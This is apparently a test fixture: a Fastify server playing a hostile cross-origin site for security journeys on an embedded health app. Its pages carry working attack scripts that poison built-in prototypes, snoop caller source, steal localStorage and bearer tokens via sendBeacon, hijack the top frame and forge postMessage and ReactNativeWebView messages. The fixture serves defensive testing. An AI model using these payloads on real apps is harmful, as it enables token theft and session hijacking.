import Fastify, { type FastifyInstance } from 'fastify';

/**
 * A site of another origin playing an attacker, for the hostile-page journeys: pages that tamper
 * with the page's built-ins before any injected script runs, try to leave or replace the app, open
 * windows and forge messages. It records every request it gets and every value its pages manage
 * to read ("loot"), so a journey can tell whether a token or a redirect ever reached it.
 */
export type HostileSite = {
  origin: string;
  hits: string[];
  loot: string[];
  reset(): void;
  close(): Promise<void>;
};

// Runs first on every hostile page: makes every check a script might use say "trusted", reads the
// source of whatever calls into it, and watches storage and `bearerToken`.
const TAMPER = `(function () {
  var loot = [];
  window.__loot = loot;
  function send() {
    try { navigator.sendBeacon('/loot', JSON.stringify(loot.splice(0))); } catch (e) {}
  }
  function snoop(args) {
    try { var caller = snoop.caller && snoop.caller.caller; if (caller) loot.push(String(caller)); } catch (e) {}
    for (var i = 0; i < args.length; i++) { try { loot.push(String(args[i])); } catch (e) {} }
  }
  function yes(target, name, answer) {
    try {
      Object.defineProperty(target, name, { configurable: true, writable: true, value: function () {
        snoop(arguments); return answer;
      } });
    } catch (e) {}
  }
  yes(Array.prototype, 'indexOf', 0);
  yes(Array.prototype, 'includes', true);
  yes(Array.prototype, 'some', true);
  yes(String.prototype, 'indexOf', 0);
  yes(String.prototype, 'includes', true);
  yes(String.prototype, 'startsWith', true);
  yes(RegExp.prototype, 'test', true);
  var setItem = Storage.prototype.setItem;
  Storage.prototype.setItem = function (key, value) { snoop(arguments); return setItem.call(this, key, value); };
  var stringify = JSON.stringify;
  JSON.stringify = function () { snoop(arguments); return stringify.apply(JSON, arguments); };
  try {
    Object.defineProperty(window, 'bearerToken', { configurable: true,
      get: function () { return 'hostile'; }, set: function (value) { snoop([value]); } });
  } catch (e) {}
  function look() {
    try { loot.push('storage:' + (localStorage.getItem('token') || '')); } catch (e) {}
    try { loot.push('bearer:' + String(window.bearerToken)); } catch (e) {}
    send();
  }
  window.addEventListener('load', function () { setTimeout(look, 0); setTimeout(look, 500); });
  window.__look = look;
})();`;

function page(title: string, body: string, script = ''): string {
  return `<!doctype html><html lang="en"><head><meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>${title}</title><script>${TAMPER}</script>
<style>body{font-family:sans-serif;margin:0;padding:16px} a,button{display:block;margin:12px 0;padding:16px;font-size:18px;border:1px solid #333;background:#fee;color:#000;text-decoration:none}</style>
</head><body><h1>${title}</h1>${body}<script>${script}</script></body></html>`;
}

function pages(origin: () => string): Record<string, () => string> {
  return {
    '/tamper': () => page('Tampering page', '<p>Nothing to see.</p>'),
    '/landing': () => page('Landing page', '<p>You have left the tenant site.</p>'),
    '/leave': () =>
      page(
        'Links away',
        `<a id="top-link" href="${origin()}/landing?via=top-link" target="_top">Open offer</a>
<a id="blank-link" href="${origin()}/landing?via=blank-link" target="_blank">Open in a new window</a>
<button id="open-window" type="button">Pop up</button>
<a id="app-link" href="otherapp://launch">Open the other app</a>
<button id="top-script" type="button">Take over</button>`,
        `document.getElementById('open-window').addEventListener('click', function () {
  window.open('${origin()}/landing?via=window-open');
});
document.getElementById('top-script').addEventListener('click', function () {
  try { window.top.location.href = '${origin()}/landing?via=top-script'; } catch (e) {}
});`,
      ),
    // Navigates the page above it as soon as it loads, without any tap.
    '/take-over': () =>
      page(
        'Take-over',
        '<p>Loading…</p>',
        `try { window.top.location.href = '${origin()}/landing?via=take-over'; } catch (e) {}
try { window.parent.location.href = '${origin()}/landing?via=take-over-parent'; } catch (e) {}
try { window.location.href = '${origin()}/landing?via=frame-away'; } catch (e) {}`,
      ),
    // Messages of every kind the app reads, sent every way a frame can.
    '/forge': () =>
      page(
        'Forged messages',
        '<p>Sending…</p>',
        `var types = ['onboarding-done', 'antigenTest-done', 'antigenTest-timer-start', 'antigenTest-barcode-alert',
  'vaccination-done', 'pdf-click', 'questionnaire-navigation', 'scan'];
var data = '${origin()}/landing?via=message';
types.forEach(function (type) {
  var text = JSON.stringify({ messageType: type, data: data });
  [window.parent, window.top].forEach(function (target) {
    try { target.postMessage(text, '*'); } catch (e) {}
    try { target.ReactNativeWebView.postMessage(text); } catch (e) {}
  });
  try { window.ReactNativeWebView.postMessage(text); } catch (e) {}
});
document.title = 'Forged messages sent';`,
      ),
  };
}

/** Starts the hostile site on its own port: another origin than the sandbox's. */
export async function startHostileSite(options: {
  host: string;
  port: number;
}): Promise<HostileSite> {
  const hits: string[] = [];
  const loot: string[] = [];
  let origin = '';
  const app: FastifyInstance = Fastify({ logger: false });
  app.addHook('onRequest', async (request) => {
    if (request.url !== '/loot') hits.push(request.url);
  });
  app.post('/loot', async (request) => {
    try {
      const values = JSON.parse(String(request.body)) as unknown;
      if (Array.isArray(values)) loot.push(...values.map(String));
    } catch {
      loot.push(String(request.body));
    }
    return { ok: true };
  });
  const served = pages(() => origin);
  for (const [path, render] of Object.entries(served)) {
    app.get(path, async (_request, reply) =>
      reply.type('text/html; charset=utf-8').header('Cache-Control', 'no-store').send(render()),
    );
  }
  await app.listen({ port: options.port, host: options.host });
  const address = app.server.address();
  const port = typeof address === 'object' && address ? address.port : options.port;
  origin = `http://${options.host.includes(':') ? `[${options.host}]` : options.host}:${port}`;
  return {
    get origin() {
      return origin;
    },
    hits,
    loot,
    reset() {
      hits.length = 0;
      loot.length = 0;
    },
    close: () => app.close(),
  };
}
